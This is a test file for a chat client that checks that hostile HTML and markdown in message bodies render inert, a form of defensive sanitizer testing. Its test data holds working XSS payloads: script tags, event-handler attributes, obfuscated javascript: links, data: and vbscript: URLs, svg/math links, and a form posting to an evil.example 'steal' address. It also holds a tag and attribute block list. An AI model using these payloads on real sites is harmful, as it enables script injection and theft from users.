// Other people's hostile content, as formatted body, plain body and caption, through any row that
// draws message bodies: nothing in it can run script or load anything, and its text stays.
import { afterEach, describe, expect, it } from "vitest";
import { cleanup } from "@testing-library/react";
import type { ComponentType } from "react";
import type { ChatMessage } from "../../engine/types";
import { chatMessage, renderWithChat } from "./rowHarness";

export type HostileRow = ComponentType<{ message: ChatMessage }>;

type Form = "formatted" | "plain" | "caption";

function showIn(Row: HostileRow, form: Form, input: string) {
  const message =
    form === "formatted"
      ? chatMessage("$e", { content: "fallback", formattedBody: input })
      : form === "plain"
        ? chatMessage("$e", { content: input })
        : chatMessage("$e", {
            msgtype: "m.image",
            mediaUrl: "https://hs.example/_matrix/media/v1/download/hs.example/abc",
            mediaName: "a.png",
            caption: input,
            content: input,
            formattedBody: input,
          });
  const { container } = renderWithChat(<Row message={message} />);
  const bodies = [...container.querySelectorAll<HTMLElement>(".message-body")];
  expect(bodies.length).toBeGreaterThan(0);
  return bodies;
}

const forbiddenTags =
  "script, style, link, meta, base, iframe, object, embed, form, input, button, textarea, select, svg, math, picture, source, video, audio, img, frame, frameset, template, noscript";
const loadingAttributes = [
  "src",
  "srcset",
  "poster",
  "action",
  "formaction",
  "data",
  "background",
  "xlink:href",
];

function expectInert(bodies: HTMLElement[]) {
  for (const body of bodies) {
    expect(body.querySelector(forbiddenTags)).toBeNull();
    for (const element of body.querySelectorAll("*")) {
      for (const attribute of element.attributes) {
        const name = attribute.name.toLowerCase();
        expect(name.startsWith("on"), `${element.tagName} ${name}`).toBe(false);
        expect(loadingAttributes).not.toContain(name);
        expect(name === "style" || name === "id").toBe(false);
        expect(attribute.value).not.toMatch(/^\s*(javascript|vbscript|data):/i);
      }
      expect(element.classList.contains("fixed")).toBe(false);
      expect(element.classList.contains("inset-0")).toBe(false);
    }
    for (const link of body.querySelectorAll("a")) {
      const url = new URL(link.getAttribute("href")!);
      expect(["http:", "https:", "mailto:"]).toContain(url.protocol);
      expect(link.getAttribute("rel")).toBe("noopener noreferrer nofollow");
      expect(link.getAttribute("target")).toBe("_blank");
      expect(link.getAttribute("title")).toBe(url.href);
    }
  }
  expect((window as { __pwned?: unknown }).__pwned).toBeUndefined();
}

// [label, input, text that must stay, forms the case applies to]
const cases: [string, string, string, Form[]][] = [
  ["a script", "<p>hi</p><script>window.__pwned=1</script>", "hi", ["formatted", "plain", "caption"]],
  [
    "an image with an error handler",
    '<img src=x onerror="window.__pwned=1">after',
    "after",
    ["formatted", "plain", "caption"],
  ],
  ["a click handler", '<b onclick="window.__pwned=1">bold</b>', "bold", ["formatted", "plain", "caption"]],
  ["a hover handler", '<span onmouseover="window.__pwned=1">hover</span>', "hover", ["formatted", "plain"]],
  [
    "mixed-case javascript:",
    '<a href="JaVaScRiPt:window.__pwned=1">mixed</a>',
    "mixed",
    ["formatted", "caption"],
  ],
  ["a tab inside javascript:", '<a href="java&#x09;script:window.__pwned=1">tab</a>', "tab", ["formatted"]],
  [
    "an entity-encoded javascript:",
    '<a href="&#106;avascript:window.__pwned=1">entity</a>',
    "entity",
    ["formatted"],
  ],
  ["javascript: after blanks", '<a href="  \tjavascript:window.__pwned=1">blank</a>', "blank", ["formatted"]],
  [
    "a data: page link",
    '<a href="data:text/html,<script>window.__pwned=1</script>">data</a>',
    "data",
    ["formatted"],
  ],
  ["a vbscript: link", '<a href="vbscript:msgbox(1)">vb</a>', "vb", ["formatted"]],
  [
    "svg onload",
    '<svg onload="window.__pwned=1"><text>svgtext</text></svg>',
    "svgtext",
    ["formatted", "caption"],
  ],
  [
    "an svg link",
    '<svg><a xlink:href="javascript:window.__pwned=1"><text>svglink</text></a></svg>',
    "svglink",
    ["formatted"],
  ],
  [
    "a math link",
    '<math href="javascript:window.__pwned=1"><mi>mathtext</mi></math>',
    "mathtext",
    ["formatted"],
  ],
  [
    "a form",
    '<form action="https://evil.example/steal"><input name="p" value="v"><button>Send it</button></form>',
    "Send it",
    ["formatted", "caption"],
  ],
  ["an iframe", '<iframe src="https://evil.example"></iframe>framed', "framed", ["formatted"]],
  ["an object", '<object data="https://evil.example/x.swf">objtext</object>', "objtext", ["formatted"]],
  ["an embed", '<embed src="https://evil.example/x.swf">embedded', "embedded", ["formatted"]],
  [
    "a style import",
    "<style>@import url(https://evil.example/x.css)</style>styled",
    "styled",
    ["formatted", "caption"],
  ],
  ["a style attribute", '<p style="background:url(https://evil.example/bg)">bg</p>', "bg", ["formatted"]],
  ["a covering class", '<div class="fixed inset-0">cover</div>', "cover", ["formatted"]],
  ["an id", '<p id="root">clobber</p>', "clobber", ["formatted"]],
  ["a base", '<base href="https://evil.example/">based', "based", ["formatted"]],
  [
    "a refresh",
    '<meta http-equiv="refresh" content="0;url=https://evil.example">refresh',
    "refresh",
    ["formatted"],
  ],
  ["a stylesheet", '<link rel="stylesheet" href="https://evil.example/x.css">sheet', "sheet", ["formatted"]],
  ["a relative link", '<a href="/relative">rel</a>', "rel", ["formatted"]],
  ["a bare hash", '<a href="#">hash</a>', "hash", ["formatted"]],
  ["a scheme-relative link", '<a href="//evil.example/x">sr</a>', "sr", ["formatted"]],
  ["an in-app address", '<a href="/chats#/room/!x:orlumo.test">inapp</a>', "inapp", ["formatted"]],
  ["an image", '<img src="https://evil.example/p.png" alt="pic">imgafter', "imgafter", ["formatted"]],
  ["a picture", '<picture><source srcset="https://evil.example/p.png"></picture>pict', "pict", ["formatted"]],
  ["a video poster", '<video poster="https://evil.example/p.png"></video>vid', "vid", ["formatted"]],
];

const markdownCases: [string, string, string][] = [
  ["mixed-case javascript:", "[mixed](JaVaScRiPt:window.__pwned=1)", "mixed"],
  ["a data: link", "[data](data:text/html,x)", "data"],
  ["a vbscript: link", "[vb](vbscript:msgbox)", "vb"],
  ["a relative link", "[rel](/relative)", "rel"],
  ["a bare hash", "[hash](#)", "hash"],
  ["a scheme-relative link", "[sr](//evil.example/x)", "sr"],
  ["an in-app address", "[inapp](/chats#/room/!x:orlumo.test)", "inapp"],
  ["an outside image", "![outside](https://evil.example/p.png)", "outside"],
  ["a data image", "![dataimg](data:image/png;base64,AAAA)", "dataimg"],
  ["an autolinked script address", "<javascript:window.__pwned=1>", "javascript:window.__pwned=1"],
];

export function describeHostileBodies(where: string, Row: HostileRow) {
  const show = (form: Form, input: string) => showIn(Row, form, input);
  afterEach(cleanup);
  describe(`hostile bodies through ${where}`, () => {
    for (const [label, input, text, forms] of cases) {
      for (const form of forms) {
        it(`${label} as ${form}`, () => {
          const bodies = show(form, input);
          expectInert(bodies);
          const shown = bodies.map((body) => body.textContent).join("");
          expect(shown).toContain(text);
          // A plain body shows the tags as they were typed.
          if (form === "plain") expect(shown).toContain(input.slice(0, 4));
        });
      }
    }

    it.each(markdownCases)("markdown with %s as plain body", (_label, input, text) => {
      const bodies = show("plain", input);
      expectInert(bodies);
      expect(bodies[0]!.textContent).toContain(text);
      expect(bodies[0]!.querySelector("a")).toBeNull();
    });

    it("keeps an absolute link as a link that shows where it goes", () => {
      const [body] = show("formatted", '<a href="HTTPS://Example.org/x">Example</a>');
      expectInert([body!]);
      expect(body!.querySelector("a")!.getAttribute("href")).toBe("https://example.org/x");
    });

    it("keeps a permalink look-alike an ordinary link, not a chip", () => {
      const [body] = show(
        "formatted",
        '<a href="https://matrix.to.evil.example/#/@sso_me:orlumo.test">@me</a>',
      );
      expectInert([body!]);
      expect(body!.querySelector("[data-user-chip]")).toBeNull();
      expect(body!.querySelector("a")!.getAttribute("title")).toBe(
        "https://matrix.to.evil.example/#/@sso_me:orlumo.test",
      );
    });

    it('draws "**@everyone**" as one chip', () => {
      const [body] = show("plain", "hey **@everyone** look");
      expect(body!.querySelectorAll("[data-everyone-chip]")).toHaveLength(1);
      expect(body!.querySelector("strong")).toBeNull();
    });

    it("draws a homeserver picture through the media address, and nothing else", () => {
      const [body] = show("plain", "![cat](mxc://orlumo.test/abc123) and ![x](mxc://bad/../path)");
      const images = body!.querySelectorAll("img");
      expect(images).toHaveLength(1);
      expect(images[0]!.getAttribute("src")).toMatch(/\/_matrix\/media\/v1\/download\/orlumo\.test\/abc123$/);
      expect(images[0]!.getAttribute("alt")).toBe("cat");
      expect(body!.textContent).toContain("x");
    });
  });
}
